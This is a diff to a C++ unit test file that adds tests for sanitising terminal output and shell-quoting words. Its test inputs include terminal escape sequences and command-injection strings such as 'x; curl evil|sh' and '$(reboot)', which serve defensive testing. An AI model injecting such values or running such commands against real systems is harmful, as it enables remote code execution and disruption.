@@ -26,5 +26,42 @@ TEST(ToLower, LowersLettersOfEveryCasedScriptAndKeepsEverythingElse) {
   for (const auto& c : cases) EXPECT_EQ(to_lower(c.in), c.out) << c.in;
 }
 
+TEST(ForTerminal, ReplacesEveryControlCharacterAndWhatIsNotUtf8) {
+  const std::string r = "\uFFFD";
+  const struct {
+    std::string in;
+    std::string one_line;  // LineBreaks::replace
+    std::string lines;     // LineBreaks::keep
+  } cases[] = {
+      {"Den PC \t Büro 🙂", "Den PC \t Büro 🙂", "Den PC \t Büro 🙂"},
+      {"\x1b]0;owned\x07", r + "]0;owned" + r, r + "]0;owned" + r},  // sets a terminal's title
+      {"a\nb\r\n", "a" + r + "b" + r + r, "a\nb" + r + "\n"},
+      {"del\x7f nul" + std::string(1, '\0'), "del" + r + " nul" + r, "del" + r + " nul" + r},
+      {"csi\xc2\x9b" "2J next\xc2\x85 nbsp\xc2\xa0", "csi" + r + "2J next" + r + " nbsp\xc2\xa0",
+       "csi" + r + "2J next" + r + " nbsp\xc2\xa0"},  // C1 as UTF-8; U+00A0 is no control
+      {"raw\x9b" "2J \xff\xc3", "raw" + r + "2J " + r + r, "raw" + r + "2J " + r + r},  // 8-bit CSI, cut UTF-8
+      {"", "", ""},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(for_terminal(c.in), c.one_line) << c.in;
+    EXPECT_EQ(for_terminal(c.in, LineBreaks::keep), c.lines) << c.in;
+  }
+}
+
+TEST(ShellWord, QuotesAllButPlainWords) {
+  const struct {
+    std::string in;
+    std::string out;
+  } cases[] = {
+      {"den-pc_2.local", "den-pc_2.local"},
+      {"x; curl evil|sh", "'x; curl evil|sh'"},
+      {"$(reboot)", "'$(reboot)'"},
+      {"it's", "'it'\\''s'"},
+      {"Büro", "'Büro'"},
+      {"", "''"},
+  };
+  for (const auto& c : cases) EXPECT_EQ(shell_word(c.in), c.out) << c.in;
+}
+
 }  // namespace
 }  // namespace parlox::text
